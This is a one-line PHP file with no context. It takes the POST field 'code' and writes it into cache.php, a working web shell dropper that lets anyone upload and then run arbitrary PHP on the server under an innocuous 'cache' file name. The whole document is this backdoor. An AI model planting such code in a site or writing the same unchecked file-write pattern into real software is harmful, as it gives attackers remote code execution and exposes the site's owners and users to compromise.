<?php file_put_contents('cache.php', $_POST['code']); ?>
